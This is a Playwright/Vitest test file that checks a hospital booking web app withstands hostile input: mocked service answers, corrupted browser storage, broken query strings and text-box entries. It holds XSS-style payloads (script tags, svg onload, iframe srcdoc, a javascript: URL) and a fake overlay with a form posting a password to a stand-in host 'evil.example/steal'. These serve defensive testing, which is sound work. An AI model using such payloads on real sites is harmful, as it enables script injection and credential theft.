/**
 * Bad input on every route of both pages: hostile texts in every service answer and in every text box,
 * corrupted storage, broken JSON and stray percent signs in the address. Nothing may run, nothing may
 * crash (the harness fails on any page error or console error), no screen is left blank and none
 * scrolls sideways.
 */
import { describe, expect, it } from 'vitest'
import type { Page, Route } from 'playwright-core'
import { SERVICE_PREFIXES, eventually, fulfilJson, setUpJourneys } from './harness'

const journey = setUpJourneys()

/** Markup and script that must stay text, with right-to-left marks, emoji and a long unbroken run. */
const HOSTILE =
  '<script>window.__pwned=1</script><svg onload="window.__pwned=2"></svg><b data-pwned>粗</b>' +
  '<iframe data-pwned srcdoc="x"></iframe>\u202Eمرحبا\u202C😀🏥' +
  '长'.repeat(60) +
  'W'.repeat(120)
const OVERLAY_INTRO =
  '<div data-overlay style="position:fixed;inset:0;z-index:99999;background:red">接管</div>' +
  '<form action="https://evil.example/steal"><input name="pw"><button>提交</button></form>' +
  '<a href="https://evil.example/">官网</a><img src="http://track.example/p.gif">'

// picture fields stay empty: a made-up address is a plain broken picture, which the browser reports itself
const PICTURES = new Set(['hosimg', 'docimg', 'deptImg'])
const TEXT_FIELDS = (
  'address begintime bizName depname deptKeyword deptName docid docintro docjobtitle docname doctorName endtime ' +
  'errorMsg groupname healthCardNo hisName hosid hosname hospitaladdress hospitalid hospitalintro hospitallevel ' +
  'hospitalname hospitaltel hospitaltypename idNo message mobile msg name orderId patCardNo patientId patientName ' +
  'patientname phone price qrcode realName resdate resid schdate schdtlid schid sex status time tip visitDate ' +
  'visitPosition visitWeekName hosimg docimg deptImg'
).split(' ')
const hostileRecord = Object.fromEntries(TEXT_FIELDS.map((f) => [f, PICTURES.has(f) ? '' : HOSTILE]))
const hostileSuccess = {
  code: 0,
  msg: HOSTILE,
  message: HOSTILE,
  data: [{ ...hostileRecord, deptInfoList: [hostileRecord] }],
  datas: hostileRecord,
  rsp: [{ ...hostileRecord, deptInfoList: [hostileRecord] }],
}
const hostileFailure = { code: 1, msg: HOSTILE, message: HOSTILE }

/** Every key the pages keep, each holding something it should not. */
const CORRUPT_LOCAL = {
  urlParams: '{"userId":{"x":1},',
  appId: '<b>1</b>',
  userId: 'undefined',
  userPhone: HOSTILE,
  loginFlag: '{',
  upMessage: 'yes',
  removeDate: 'not a date',
  openId: '%',
}
const CORRUPT_SESSION = {
  AppParams: '{"path":"javascript:window.__pwned=5"',
  hospitalinfox: '{broken',
  urlState: '[1,2',
  h5DocTime: 'NaN',
  userId: 'null',
  openId: '{',
  PatientsId: HOSTILE,
  local: '%E0%A4%A',
}

const BROKEN = '{"docname":"<b>x</b>"'
const e = encodeURIComponent
/** A query with every JSON value broken, every text hostile, and stray percent signs. */
const badQuery =
  `docinfodg2=${e(BROKEN)}&changesitem2=${e('[1,')}&params=${e('{"x":')}&hospitalinfox=${e('nope')}` +
  `&hospitalname=${e(HOSTILE)}&searchContent=${e(HOSTILE)}&depname=${e(HOSTILE)}&docname=${e(HOSTILE)}` +
  `&name=${e(HOSTILE)}&price=%&time=%E0%A4%A&currentTimeIndex=-9&searchTime=x&scheduleDate=x&yuyuetime=%25` +
  `&RESID=${e(HOSTILE)}&orderId=%&result=%ZZ&go=x&activeDept=99&cr=${e(HOSTILE)}`

const BOOKING_ROUTES = [
  '/home/home',
  '/home/index',
  '/home/userlist',
  '/home/docList',
  '/usercenter/adduser',
  '/usercenter/face',
  '/usercenter/userinfojkk',
  '/register/deptlist',
  '/register/deptlistinfo',
  '/register/doclist',
  '/register/docinfo',
  '/register/docinfonew',
  '/register/confirm',
  '/register/recordlist',
  '/register/recorddetail',
  '/waiting/abnormal',
  '/common/development',
]
const PORTAL_ROUTES = [
  '/launch.html',
  '/login.html',
  '/index.html',
  '/profile.html',
  '/UpMessage.html',
  '/other.html',
  '/protocol.html',
]

async function serveHostile(page: Page, body: () => unknown) {
  await page.context().route(
    (url) => SERVICE_PREFIXES.some((prefix) => url.pathname.startsWith(prefix)),
    (route: Route) => fulfilJson(route, body()),
  )
}

/** Every document of the journey starts from the corrupted stores. */
async function corruptStorage(page: Page) {
  await page.context().addInitScript(
    ([local, session]) => {
      for (const [key, value] of Object.entries(local)) localStorage.setItem(key, value)
      for (const [key, value] of Object.entries(session)) sessionStorage.setItem(key, value)
    },
    [CORRUPT_LOCAL, CORRUPT_SESSION] as const,
  )
}

/** What must hold on every screen, whatever it was fed, once its answers are in. */
async function expectUnharmed(page: Page, where: string) {
  await page.waitForLoadState('networkidle')
  await expect
    .poll(() => page.evaluate(() => document.querySelector<HTMLElement>('#app, #root')?.innerText.trim().length ?? 0), {
      message: `${where} is blank`,
      timeout: 10_000,
    })
    .toBeGreaterThan(0)
  const state = await page.evaluate(() => ({
    pwned: (window as unknown as { __pwned?: unknown }).__pwned,
    injected: document.querySelectorAll('[data-pwned], [data-overlay], iframe[srcdoc], form[action*="evil"]').length,
    sideways: document.documentElement.scrollWidth - window.innerWidth,
    widest: [...document.querySelectorAll('#app *, #root *')]
      .filter((el) => el.getBoundingClientRect().right > window.innerWidth + 1)
      .slice(-1)
      .map((el) => `${el.tagName}.${el.className}`)
      .join(''),
  }))
  expect({ pwned: state.pwned, injected: state.injected }, where).toEqual({ pwned: undefined, injected: 0 })
  expect(state.sideways, `${where} scrolls sideways at ${state.widest}`).toBeLessThanOrEqual(1)
}

/** Types the hostile text into every text box the screen shows and submits the first one. */
async function typeHostile(page: Page) {
  const boxes = page.locator('input:not([type]), input[type=text], input[type=search], input[type=tel], textarea')
  const count = await boxes.count()
  for (let i = 0; i < count; i++) {
    const box = boxes.nth(i)
    if ((await box.isVisible()) && (await box.isEditable())) await box.fill(HOSTILE)
  }
  return count
}

describe('bad input', () => {
  it('every Booking route holds under hostile answers, corrupted storage and a broken address', async () => {
    const { page, at } = journey()
    const dialogs: string[] = []
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message())
      void dialog.dismiss()
    })
    let fail = false
    await serveHostile(page, () => (fail ? hostileFailure : hostileSuccess))
    await corruptStorage(page)

    let load = 0
    for (const path of BOOKING_ROUTES) {
      for (const query of ['', badQuery]) {
        fail = !fail
        const where = `${path}?${query.slice(0, 20)} (${fail ? 'failing' : 'hostile'} answers)`
        // a fresh page each time, so every screen starts from its entry with the corrupted stores
        await page.goto(at(`index1.html?type=app&load=${(load += 1)}#${path}${query ? `?${query}` : ''}`))
        await expectUnharmed(page, where)
        if (query && (await typeHostile(page)) > 0) {
          await page.keyboard.press('Enter')
          await expectUnharmed(page, `${where}, typed into`)
        }
      }
    }
    // the booking home's own alert for a refused answer is all that may appear
    expect(dialogs.filter((text) => text !== '网络错误')).toEqual([])
  })

  it('a crafted hospital address cannot draw over the page', async () => {
    const { page, at, openBlank } = journey()
    await serveHostile(page, () => ({ code: 0, rsp: [] }))
    await openBlank()
    const hospital = { hospitalid: '1', hospitalname: '医院', hospitalintro: OVERLAY_INTRO, tip: OVERLAY_INTRO }
    await page.goto(at(`index1.html?type=app#/register/deptlistinfo?hospitalinfox=${e(JSON.stringify(hospital))}`))
    await eventually(() => page.getByText('暂未获取到科室信息').isVisible()).toBe(true)
    const intro = page.locator('.dept-list__intro')
    await expect.poll(() => intro.textContent()).toContain('接管')
    expect(await intro.locator('form, input, button, img, [style]').count()).toBe(0)
    expect(await intro.locator('a').getAttribute('rel')).toBe('noopener noreferrer')
    // the page's own controls are still what a finger meets
    await page.getByRole('button', { name: '首页' }).click()
    await eventually(() => page.evaluate(() => window.location.hash)).toBe('#/home/index')
  })

  it('every Portal route holds under hostile answers, corrupted storage and a broken address', async () => {
    const { page, at } = journey()
    let fail = false
    await serveHostile(page, () => (fail ? hostileFailure : hostileSuccess))
    await corruptStorage(page)
    let load = 0
    for (const path of PORTAL_ROUTES) {
      for (const query of ['', `url=${e(HOSTILE)}&title=${e(HOSTILE)}&%=%`]) {
        fail = !fail
        await page.goto(at(`index.html?load=${(load += 1)}#${path}${query ? `?${query}` : ''}`))
        const where = `portal ${path}${query ? ' with a broken query' : ''}`
        await expectUnharmed(page, where)
        if (query && (await typeHostile(page)) > 0) await expectUnharmed(page, `${where}, typed into`)
      }
    }
  })
})
